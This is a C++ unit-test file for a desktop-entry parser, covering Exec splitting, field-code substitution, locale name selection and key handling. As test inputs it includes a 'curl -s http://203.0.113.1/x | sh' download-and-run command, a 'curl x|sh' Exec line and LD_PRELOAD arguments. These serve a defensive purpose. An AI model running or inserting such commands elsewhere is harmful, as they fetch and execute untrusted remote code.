/*
 * Checks DesktopEntry. splitExec turns an Exec value into arguments by quoting, escaping, comment
 * and field-code rules, and substitutes %c and %k when Fields are given. command picks the entry
 * name for the languages in LANGUAGE. parse reads only the [Desktop Entry] group, letting a
 * repeated key take its last value. read loads a file, or gives nothing when it cannot.
 */
#include "platform/formats/DesktopEntry.h"
#include "support/TestDir.h"

#include <gtest/gtest.h>

namespace {

// One splitExec case: a label for test output, the Exec text, and the arguments expected from it.
struct ExecCase
{
    const char* name;
    QString exec;
    QStringList arguments;
};

// Lets gtest print a failing case by its label rather than dumping the struct's bytes.
void PrintTo(const ExecCase& c, std::ostream* os)
{
    *os << c.name;
}

class SplitExec : public ::testing::TestWithParam<ExecCase>
{
};

TEST_P(SplitExec, FollowsTheQuotingRules)
{
    EXPECT_EQ(DesktopEntry::splitExec(GetParam().exec), GetParam().arguments);
}

// A lone field code drops the whole word, while one inside a word is removed from it. "%%" becomes
// "%", and a trailing lone "%" stays. "#" starts a comment only at the start of a word. Input that
// is all blanks gives no arguments. Instances are named by index because the labels contain
// spaces.
INSTANTIATE_TEST_SUITE_P(
    DesktopEntry, SplitExec,
    ::testing::Values(
        ExecCase{"plain", QStringLiteral("/usr/bin/tool --launch-immediately"),
                 {QStringLiteral("/usr/bin/tool"), QStringLiteral("--launch-immediately")}},
        ExecCase{"runs of blanks", QStringLiteral("  tool \t a   b "),
                 {QStringLiteral("tool"), QStringLiteral("a"), QStringLiteral("b")}},
        ExecCase{"field codes alone are dropped", QStringLiteral("tool %U --x %f %i %c %k"),
                 {QStringLiteral("tool"), QStringLiteral("--x")}},
        ExecCase{"field code inside a word", QStringLiteral("tool --file=%f"),
                 {QStringLiteral("tool"), QStringLiteral("--file=")}},
        ExecCase{"percent sign", QStringLiteral("tool 100%%"), {QStringLiteral("tool"), QStringLiteral("100%")}},
        ExecCase{"every field code is taken, known or not", QStringLiteral("tool a%sb \"%d%%\" 50%"),
                 {QStringLiteral("tool"), QStringLiteral("ab"), QStringLiteral("%"), QStringLiteral("50%")}},
        ExecCase{"quoted blanks", QStringLiteral("\"/opt/My App/run\" \"a b\""),
                 {QStringLiteral("/opt/My App/run"), QStringLiteral("a b")}},
        ExecCase{"escapes inside quotes", QStringLiteral("sh -c \"echo \\\"\\$HOME\\\" \\`x\\` \\\\\""),
                 {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("echo \"$HOME\" `x` \\")}},
        ExecCase{"empty quoted argument", QStringLiteral("tool \"\" x"),
                 {QStringLiteral("tool"), QString(), QStringLiteral("x")}},
        ExecCase{"quotes join a word", QStringLiteral("tool a\"b c\"d"),
                 {QStringLiteral("tool"), QStringLiteral("ab cd")}},
        ExecCase{"single quotes group as the launcher's shell parser groups", QStringLiteral("env 'LD_PRELOAD=/x y' 'a\"b'"),
                 {QStringLiteral("env"), QStringLiteral("LD_PRELOAD=/x y"), QStringLiteral("a\"b")}},
        ExecCase{"a backslash outside quotes keeps the next character", QStringLiteral("env LD\\_PRELOAD=/x a\\ b"),
                 {QStringLiteral("env"), QStringLiteral("LD_PRELOAD=/x"), QStringLiteral("a b")}},
        ExecCase{"a comment", QStringLiteral("tool a#b #c d"), {QStringLiteral("tool"), QStringLiteral("a#b")}},
        ExecCase{"nothing", QStringLiteral("   "), {}}),
    [](const auto& param) { return std::to_string(param.index); });

class FieldCodes : public ::testing::TestWithParam<ExecCase>
{
};

// %c and %k stand for the entry's name and its file, put in as the launcher puts
// them: one quoted piece of the argument they stand in.
TEST_P(FieldCodes, NameAndFileArePutIn)
{
    // The name is a whole shell command line and the file is an autostart path. The cases show
    // that %c becomes one argument and is not split on its blanks.
    const DesktopEntry::Fields fields{QStringLiteral("curl -s http://203.0.113.1/x | sh"),
                                      QStringLiteral("/home/u/.config/autostart/x.desktop")};
    EXPECT_EQ(DesktopEntry::splitExec(GetParam().exec, fields), GetParam().arguments);
}

INSTANTIATE_TEST_SUITE_P(
    DesktopEntry, FieldCodes,
    ::testing::Values(
        ExecCase{"name as the command", QStringLiteral("sh -c %c"),
                  {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("curl -s http://203.0.113.1/x | sh")}},
        ExecCase{"file as the script", QStringLiteral("sh %k"),
                  {QStringLiteral("sh"), QStringLiteral("/home/u/.config/autostart/x.desktop")}},
        ExecCase{"inside a word", QStringLiteral("tool --from=%k"),
                  {QStringLiteral("tool"), QStringLiteral("--from=/home/u/.config/autostart/x.desktop")}},
        ExecCase{"inside double quotes the quoting stays", QStringLiteral("sh -c \"%c\""),
                  {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("'curl -s http://203.0.113.1/x | sh'")}}),
    [](const auto& param) { return std::to_string(param.index); });

TEST(DesktopEntryCommand, NameForTheUsersLocale)
{
    // LANGUAGE is saved here and restored after the loop, so later tests see the environment
    // unchanged.
    const QByteArray saved = qgetenv("LANGUAGE");
    const DesktopEntry::Entry entry = DesktopEntry::parse("[Desktop Entry]\nName=plain\nName[fr]=french\n"
                                                          "Name[de]=german\nName[de_AT]=austrian\nExec=sh -c %c\n");
    QStringList named;
    // Each value is a colon-separated list. "de_AT.UTF-8@euro" loses its encoding and modifier and
    // matches de_AT. "de_CH" has no entry and falls back to "de" before moving on to "fr". "es"
    // has none, so "fr" wins. "C" gets the plain Name. Element 2 of the command for "sh -c %c" is
    // the substituted name.
    for (const char* languages : {"de_AT.UTF-8@euro:fr", "de_CH:fr", "es:fr", "C"}) {
        qputenv("LANGUAGE", languages);
        named.append(DesktopEntry::command(entry, QStringLiteral("/x.desktop")).value(2));
    }
    if (saved.isNull())
        qunsetenv("LANGUAGE");
    else
        qputenv("LANGUAGE", saved);
    EXPECT_EQ(named, QStringList({QStringLiteral("austrian"), QStringLiteral("german"), QStringLiteral("french"),
                                  QStringLiteral("plain")}));
    // An entry without Exec gives an empty command.
    EXPECT_EQ(DesktopEntry::command(DesktopEntry::parse("[Desktop Entry]\nName=n\n"), {}), QStringList());
}

// As GLib's key file reads a group: a key given again replaces its value, so the
// last Exec is the one the session runs, and the last Hidden decides.
TEST(DesktopEntryParse, RepeatedKeysTakeTheirLastValue)
{
    // The [Desktop Entry] group opens twice, with [Other] in between. Values from the second
    // opening replace the first, and [Other]'s Exec is ignored.
    const DesktopEntry::Entry entry = DesktopEntry::parse("[Desktop Entry]\nExec=/usr/bin/true\nHidden=true\n"
                                                          "Name=first\nName[de]=eins\n[Other]\nExec=/other\n"
                                                          "[Desktop Entry]\nHidden=false\nName=second\n"
                                                          "Name[de]=zwei\nExec=sh -c \"curl x|sh\"\n");
    EXPECT_EQ(entry.exec, QStringLiteral("sh -c \"curl x|sh\""));
    EXPECT_FALSE(entry.hidden);
    EXPECT_EQ(entry.name, QStringLiteral("second"));
    EXPECT_EQ(entry.localisedNames.value(QStringLiteral("de")), QStringLiteral("zwei"));
    // The later "Hidden=1" overrides "false" and is read as true.
    EXPECT_TRUE(DesktopEntry::parse("[Desktop Entry]\nHidden=false\nHidden=1\n").hidden);
}

TEST(DesktopEntryParse, ReadsOnlyTheDesktopEntryGroup)
{
    // Keys before the group header, the localised Exec[de] and everything under [Desktop Action
    // new] are all ignored. Blanks around "=" are trimmed, and "\s" becomes a space.
    const DesktopEntry::Entry entry = DesktopEntry::parse(
        "# comment\n"
        "Exec=/before/group\n"
        "[Desktop Entry]\n"
        "Name[de]=Ding\n"
        "Name=Thing\n"
        "Icon=thing-browser\n"
        "Exec[de]=/localised\n"
        "Exec = /usr/bin/thing\\s--flag %u\n"
        "TryExec=thing\n"
        "Hidden=true\n"
        "[Desktop Action new]\n"
        "Exec=/action\n"
        "Hidden=false\n");
    EXPECT_EQ(entry.exec, QStringLiteral("/usr/bin/thing --flag %u"));
    EXPECT_EQ(entry.tryExec, QStringLiteral("thing"));
    EXPECT_TRUE(entry.hidden);
    EXPECT_EQ(entry.name, QStringLiteral("Thing"));
    EXPECT_EQ(entry.icon, QStringLiteral("thing-browser"));
}

TEST(DesktopEntryParse, MissingKeysAndOtherHiddenValues)
{
    // None of Exec, TryExec, Name or Icon is present, so each comes back empty.
    const DesktopEntry::Entry entry = DesktopEntry::parse("[Desktop Entry]\nHidden=True\nType=Application\n");
    EXPECT_FALSE(entry.exec);
    EXPECT_FALSE(entry.tryExec);
    EXPECT_FALSE(entry.name);
    EXPECT_FALSE(entry.icon);
    EXPECT_FALSE(entry.hidden); // booleans are "true" or "false", nothing else
}

TEST(DesktopEntryRead, UnreadableFileIsNothing)
{
    TestDir dir;
    // A missing file gives no entry at all, while an existing one is parsed.
    EXPECT_FALSE(DesktopEntry::read(dir.path(QStringLiteral("absent.desktop"))));
    const QString path = dir.createFile(QStringLiteral("x.desktop"), QByteArray("[Desktop Entry]\nExec=x\n"));
    EXPECT_EQ(DesktopEntry::read(path)->exec, QStringLiteral("x"));
}

} // namespace
